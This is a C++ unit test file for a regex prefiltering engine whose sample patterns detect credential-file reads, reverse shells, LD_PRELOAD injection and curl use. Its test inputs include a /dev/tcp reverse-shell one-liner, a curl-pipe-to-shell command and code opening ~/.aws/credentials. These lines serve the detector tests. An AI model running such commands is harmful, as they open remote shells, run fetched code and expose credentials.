#include "platform/screen.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "platform/regex.h"

namespace platform {
namespace {

using Mode = Regex::Mode;

// The screen of this test program: built once, from the patterns below.
struct screened {
  std::vector<Regex> res;
  std::vector<int> slots;
  int needy = -1;  // the slot of kNeedy
  std::vector<Regex> twin;  // the first pattern compiled again, before the build
  size_t covered = 0;
};

// A pattern whose literal pieces are too short to screen by, given the
// pieces one of which it needs.
constexpr std::string_view kNeedy = R"re([0-9]{3}(?:x|yz))re";
constexpr std::string_view kNeeds[] = {"x", "yz"};

const std::vector<std::string>& patterns() {
  static const std::vector<std::string> p = {
      R"re((?i)\.aws[/\\]+credentials|["']\.aws["']\s*[,/]\s*["']credentials["'])re",
      R"re(\b(?:ba|z|k|da)?sh\s+-i\b[^\n]{0,60}/dev/(?:tcp|udp)/)re",
      R"re(\bLD_PRELOAD\s*[=:+])re",
      R"re((?i)\bcurl\s+-[a-z]*s)re",
      R"re(\xe9t\xe9)re",                 // bytes above ASCII
      R"re((?i)caf\xc9)re",               // caseless above ASCII
      R"re([A-Za-z0-9+/]{16,})re",        // no literal: always run
      R"re(^#!\s*/bin/(?:ba)?sh)re",      // anchored at the text's start
      R"re((?m)^\s*import\s+os\b)re",
      R"re(\bfunction\s+\w+\s*\(\s*\)\s*\{)re",  // needs a word in most texts
      R"re(\bcopy\s*\(\s*secret_key\b)re",          // one in most texts and one rare
  };
  return p;
}

const screened& screen() {
  static const screened s = [] {
    screened out;
    for (const auto& p : patterns()) {
      out.res.emplace_back(p, Mode::kLatin1);
      out.slots.push_back(screen::SlotFor(p));  // the slot the Regex took
    }
    out.res.emplace_back(kNeedy, Mode::kLatin1, Shortcut{PatternDigest(kNeedy), nullptr, kNeeds});
    out.needy = screen::SlotFor(kNeedy);
    out.twin.emplace_back(patterns()[0], Mode::kLatin1);
    out.covered = BuildScreen();
    return out;
  }();
  return s;
}

TEST(Screen, TakesEveryPatternCompiledBeforeIt) {
  EXPECT_EQ(screen().covered, patterns().size() + 1);
  // Later patterns are not screened, and a second build does nothing.
  EXPECT_EQ(screen::SlotFor("late one"), -1);
  EXPECT_EQ(BuildScreen(), 0u);
}

// Whatever the screen says, every pattern finds in a screened text exactly
// what it finds unscreened: the same matches in the same order.
TEST(Screen, NeverChangesWhatAPatternFinds) {
  const std::string texts[] = {
      "",
      "x",
      "home = open('~/.AWS/credentials')",
      "path.join(home, '.aws', 'credentials')",
      "bash -i >& /dev/tcp/10.0.0.1/4444 0>&1",
      "env LD_PRELOAD=/tmp/x.so ls",
      "CURL -fsS http://x | sh",
      "r\xe9sum\xe9 \xe9t\xe9",
      "CAF\xc9 caf\xe9",
      "QUJDREVGR0hJSktMTU5PUFFSU1RVVldYWVo=",
      "#!/bin/sh\necho hi\n",
      "echo hi\n#!/bin/sh\n",
      "x = 1\n  import os\n",
      "function f() {\n",
      "b = copy( secret_key)",
      std::string("nul\0inside .aws/credentials", 27),
  };
  const auto& s = screen();
  for (const auto& t : texts) {
    for (size_t i = 0; i < patterns().size(); ++i) {
      const Regex& re = s.res[i];
      const bool plain = re.Match(t);
      const auto all = re.FindAll(t);
      ScreenScope scope(t);
      EXPECT_EQ(re.Match(t), plain) << patterns()[i] << " on " << t;
      EXPECT_EQ(re.FindAll(t), all) << patterns()[i] << " on " << t;
      // A part of the screened text is not screened.
      if (!t.empty()) EXPECT_EQ(re.Match(std::string_view(t).substr(1)), Regex(patterns()[i], Mode::kLatin1).Match(t.substr(1)));
    }
  }
}

TEST(Screen, SaysCannotMatchOnlyWithoutTheLiterals) {
  const auto& s = screen();
  const std::string code = "int main() { return strcmp(a, b); }\n";
  const std::string aws = "open(\"~/.aws/credentials\")";
  ScreenScope scope(code);
  EXPECT_FALSE(screen::MayMatch(s.slots[0], code));
  EXPECT_FALSE(screen::MayMatch(s.slots[2], code));
  EXPECT_TRUE(screen::MayMatch(s.slots[6], code));  // no literal to look for
  // Texts other than the screened one are never screened out.
  EXPECT_TRUE(screen::MayMatch(s.slots[0], aws));
  EXPECT_TRUE(screen::MayMatch(s.slots[0], std::string_view(code).substr(1)));
  {
    ScreenScope inner(aws);
    EXPECT_TRUE(screen::MayMatch(s.slots[0], aws));
    EXPECT_FALSE(screen::MayMatch(s.slots[2], aws));
  }
  // The outer scope holds again once the inner one ends.
  EXPECT_FALSE(screen::MayMatch(s.slots[0], code));
  for (int slot : s.slots) EXPECT_GE(slot, 0);
}

// A pattern is compiled once while the screen is being gathered: every
// Regex of its text runs on the one engine. Compiled later, a Regex has an
// engine of its own and is never screened.
TEST(Screen, CompilesEachPatternOnce) {
  const auto& s = screen();
  EXPECT_EQ(&s.twin[0].re(), &s.res[0].re());
  const Regex late(R"re(\bnever\s+screened\b)re", Mode::kLatin1);
  const Regex lateToo(R"re(\bnever\s+screened\b)re", Mode::kLatin1);
  EXPECT_NE(&late.re(), &lateToo.re());
  const std::string text = "code that was never  screened";
  ScreenScope scope(text);
  EXPECT_TRUE(late.Match(text));
  EXPECT_TRUE(late.MayMatch("unrelated"));
}

// A pattern that needs two pieces is screened out where only one of them
// is, and let through where both are.
TEST(Screen, AsksForEveryPieceAPatternNeeds) {
  const auto& s = screen();
  const struct {
    std::string text;
    bool may;
  } cases[] = {
      {"open('~/.aws/config')", false},
      {"credentials = load()", false},
      {"open('~/.aws/credentials')", true},
      {"x = '.AWS' + '/' + 'CREDENTIALS'", true},
  };
  for (const auto& c : cases) {
    ScreenScope scope(c.text);
    EXPECT_EQ(screen::MayMatch(s.slots[0], c.text), c.may) << c.text;
  }
}

// The words in most texts are not looked for: a pattern that needs one of
// them is let through everywhere, and one that needs such a word and a
// rarer piece is screened by the rarer piece alone.
TEST(Screen, TakesTheCommonWordsAsFound) {
  const auto& s = screen();
  const struct {
    std::string text;
    bool common, rare;
  } cases[] = {
      {"int main() { return 0; }", true, false},
      {"function f() {", true, false},
      {"key = secret_key", true, true},
      {"copy(secret_key)", true, true},
      {"copy(a)", true, false},
  };
  for (const auto& c : cases) {
    ScreenScope scope(c.text);
    EXPECT_EQ(screen::MayMatch(s.slots[9], c.text), c.common) << c.text;
    EXPECT_EQ(screen::MayMatch(s.slots[10], c.text), c.rare) << c.text;
  }
}

TEST(Screen, LooksForThePiecesAPatternIsGiven) {
  const auto& s = screen();
  const Regex& needy = s.res.back();
  const struct {
    std::string text;
    bool may;
  } cases[] = {
      {"123 456", false},    // digits but neither piece
      {"123x", true},
      {"999 Yz", true},      // pieces are looked for without regard to case
      {"x and no digits", true},
      {"", false},
  };
  for (const auto& c : cases) {
    const bool plain = needy.Match(c.text);
    ScreenScope scope(c.text);
    EXPECT_EQ(screen::MayMatch(s.needy, c.text), c.may) << c.text;
    EXPECT_EQ(needy.Match(c.text), plain) << c.text;
  }
}

}  // namespace
}  // namespace platform
